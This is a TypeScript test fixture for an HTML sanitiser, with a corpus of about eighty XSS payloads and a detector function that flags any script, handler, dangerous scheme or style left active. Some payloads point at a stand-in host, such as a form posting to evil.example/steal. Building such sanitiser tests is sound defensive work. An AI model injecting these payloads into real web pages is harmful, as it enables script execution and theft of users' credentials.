// Hostile HTML for the rich-text views: each entry tries another way to run script, load a
// frame, submit a form, move the page elsewhere or cover the app. Every view that shows HTML
// from the service must draw all of them inert.
export const XSS_CORPUS: readonly (readonly [name: string, html: string])[] = [
  // script elements
  ['script tag', '<p>hi</p><script>alert(1)</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['mixed-case script', '<ScRiPt>alert(1)</sCrIpT>'],
  ['script split by a nested tag', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['unclosed script', '<script>alert(1)'],
  ['script in a table', '<table><tr><td><script>alert(1)</script></td></tr></table>'],

  // event handlers on many elements
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror mixed case', '<IMG SRC=x OnErRoR="alert(1)">'],
  ['img onerror slash separator', '<img/src=x/onerror=alert(1)>'],
  ['body onload', '<body onload=alert(1)>'],
  ['div onmouseover', '<div onmouseover="alert(1)">hover</div>'],
  ['p onclick', '<p onclick="alert(1)">tap</p>'],
  ['a onclick', '<a href="https://ok.example/" onclick="alert(1)">link</a>'],
  ['span onfocus autofocus', '<span tabindex=1 onfocus=alert(1) autofocus>x</span>'],
  ['input onfocus autofocus', '<input onfocus=alert(1) autofocus>'],
  ['details ontoggle', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['video onerror', '<video><source onerror="alert(1)"></video>'],
  ['audio src onerror', '<audio src=x onerror=alert(1)></audio>'],
  ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
  ['table background onload', '<table background="javascript:alert(1)" onload=alert(1)><tr><td>x</td></tr></table>'],
  ['font onpointerenter', '<font color=red onpointerenter=alert(1)>x</font>'],
  ['handler after a quoted attribute', '<img src="x" alt="a"onerror="alert(1)">'],

  // links with scripting schemes, plain and disguised
  ['javascript href', '<a href="javascript:alert(1)">x</a>'],
  ['JaVaScRiPt href', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['javascript href with spaces and tab', '<a href=" java\tscript:alert(1)">x</a>'],
  ['entity-encoded javascript', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
  ['hex entity javascript', '<a href="&#x6A;avascript&#x3A;alert(1)">x</a>'],
  ['named entity colon', '<a href="javascript&colon;alert(1)">x</a>'],
  ['entity without semicolons', '<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58alert(1)">x</a>'],
  ['vbscript href', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data html href', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data svg img', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['javascript img src', '<img src="javascript:alert(1)">'],
  ['protocol-relative img', '<img src="//evil.example/x.png">'],
  ['backslash host img', '<img src="/\\evil.example/x.png">'],
  ['button formaction', '<form><button formaction="javascript:alert(1)">x</button></form>'],
  ['input formaction', '<input type=submit formaction=javascript:alert(1)>'],
  ['srcset', '<img srcset="javascript:alert(1) 1x">'],

  // SVG
  ['svg onload', '<svg onload=alert(1)></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg a xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text x=0 y=20>x</text></a></svg>'],
  ['svg animate href', '<svg><a><animate attributeName=href values=javascript:alert(1) /><text x=0 y=20>x</text></a></svg>'],
  ['svg set onbegin', '<svg><set attributeName=onload to=alert(1) onbegin=alert(1) /></svg>'],
  ['svg foreignObject', '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe><img src=x onerror=alert(1)></foreignObject></svg>'],
  ['svg use external', '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCc+PC9zdmc+#x"></use></svg>'],
  ['svg style', '<svg><style>*{background:url(javascript:alert(1))}</style></svg>'],

  // frames, objects, forms and page-level elements
  ['iframe src', '<iframe src="javascript:alert(1)"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['frameset', '<frameset><frame src="javascript:alert(1)"></frameset>'],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['embed src', '<embed src="javascript:alert(1)">'],
  ['form action', '<form action="https://evil.example/steal"><input name=pw><button>go</button></form>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['base href', '<base href="javascript:alert(1)//"><a href="/x">x</a>'],
  ['link import', '<link rel=import href="https://evil.example/x.html">'],
  ['link stylesheet', '<link rel=stylesheet href="https://evil.example/x.css">'],
  ['style element', '<style>body{display:none}</style><p>x</p>'],
  ['template', '<template><img src=x onerror=alert(1)></template>'],

  // styles
  ['style expression', '<div style="width: expression(alert(1))">x</div>'],
  ['style url javascript', '<div style="background-image: url(javascript:alert(1))">x</div>'],
  ['style url with escapes', '<div style="background:\\75\\72\\6c(javascript:alert(1))">x</div>'],
  ['style behavior', '<div style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</div>'],
  ['style covering the app', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">pay here</div>'],
  ['style comment splitting', '<div style="color:red;/**/background:url(javascript:alert(1))">x</div>'],

  // mutation XSS and parser confusion
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['math mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['math annotation-xml', '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>'],
  ['math href', '<math href="javascript:alert(1)">CLICK</math>'],
  ['svg in p mxss', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['form in math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['textarea escape', '<textarea></textarea><img src=x onerror=alert(1)>'],
  ['title escape', '<title><img src=x onerror=alert(1)></title>'],
  ['comment escape', '<!--><img src=x onerror=alert(1)>-->'],
  ['cdata escape', '<![CDATA[<img src=x onerror=alert(1)>]]>'],
  ['unquoted attribute breaking out', '<img alt=x" onerror=alert(1) src=y>'],
  ['nested malformed anchors', '<a href="https://ok.example/"><a href="javascript:alert(1)">x</a></a>'],
  ['dom clobbering', '<img name=getElementById><form id=location><input name=href></form><a id=__proto__>x</a>'],
]

/** plain content the sanitiser keeps, to show that it is not simply blanking everything */
export const FRIENDLY_HTML =
  '<h3>规则</h3><p style="color: #ff0000; font-weight: bold">红色</p>' +
  '<p><img src="/logo.png" alt="标志"> <a href="/template/UserAgreement.html">协议</a> <a href="https://example.com/a">外链</a></p>'

/**
 * Elements that count by their mere presence, whatever their attributes. Tags such as img, a, p
 * and table are left out because plain content uses them; they are judged by their attributes
 * further down. Listing svg and math covers what is nested in them, since an animate or
 * foreignObject cannot be there without its svg parent. template has to be listed itself: its
 * content sits in a separate fragment that querySelector does not enter.
 */
const ACTIVE_TAGS = [
  'script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'form', 'input', 'button', 'textarea',
  'select', 'base', 'meta', 'link', 'style', 'svg', 'math', 'template', 'noscript', 'video', 'audio', 'source',
]
/**
 * Attributes whose value is read as an address and so gets the scheme and host checks. xlink:href
 * is written with its prefix because attr.name gives the qualified name.
 */
const URL_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcset', 'data', 'background', 'poster']
/**
 * Anchored at the start, with leading blanks allowed, so the word javascript later in an ordinary
 * path does not match. The test runs on parsed attribute values, where character entities are
 * already decoded, so an entity-encoded scheme is seen in plain letters. There is no g flag: with
 * one, test would carry its position over from one call to the next.
 */
const BAD_SCHEME = /^\s*(?:javascript|vbscript|data|livescript):/i

/** what in a drawn piece of rich text could still act: an empty list when all of it is inert */
export function findActive(root: Element): string[] {
  // Listed tags come first, then attributes in document order. The entries are readable
  // descriptions, so a failing test shows what was left over and on which element.
  const found: string[] = []
  for (const tag of ACTIVE_TAGS) {
    // Looks below root only, never at root itself, and reports a tag once however often it occurs:
    // three iframes give one entry here.
    if (root.querySelector(tag)) found.push(`<${tag}>`)
  }
  // Visits the listed tags again along with all the others, so an iframe with a srcdoc gives two
  // entries, one for the tag and one for the attribute.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      // Lower-cased because attributes on SVG elements, or set through a namespace, can keep
      // capitals, while the names compared below are all lower case.
      const name = attr.name.toLowerCase()
      // The value goes in unescaped; this is text for a message and is not parsed again. The four
      // checks below look at different names, so one attribute adds at most one entry.
      const where = `<${el.tagName.toLowerCase()} ${name}="${attr.value}">`
      // Goes by the prefix instead of a list of events, so onpointerenter or ontoggle is caught
      // without being named. An img with src x and an onerror handler gives one entry, for the
      // handler; its src passes the next check.
      if (name.startsWith('on')) found.push(where)
      // The second pattern finds values that open with two slashes or backslashes in any mix,
      // which browsers resolve to another host under the page's own scheme. The friendly sample's
      // /logo.png passes, as its second character is a letter, and so does its https link, which
      // has neither a listed scheme nor that opening.
      if (URL_ATTRS.includes(name) && (BAD_SCHEME.test(attr.value) || /^\s*[/\\][/\\]/.test(attr.value))) found.push(where)
      // Matches anywhere in the value, so a declaration placed after a comment is found as well.
      // position is there because a fixed box can cover the app without any script, and the
      // backslash because CSS escapes can spell url without its letters. The friendly sample's
      // color and font-weight contain none of these words and pass.
      if (name === 'style' && /url\s*\(|expression|javascript|position|behavior|binding|\\/i.test(attr.value)) found.push(where)
      // Counts whatever the value is. Elements with an id or a name can become properties of
      // window or document and hide the real ones, as a form with the id location tries to; srcdoc
      // holds a whole document of its own.
      if (name === 'id' || name === 'name' || name === 'srcdoc') found.push(where)
    }
  }
  // Content that was merely stripped to nothing also gives an empty list, so this result alone
  // does not show that plain content was kept; FRIENDLY_HTML serves for that.
  return found
}
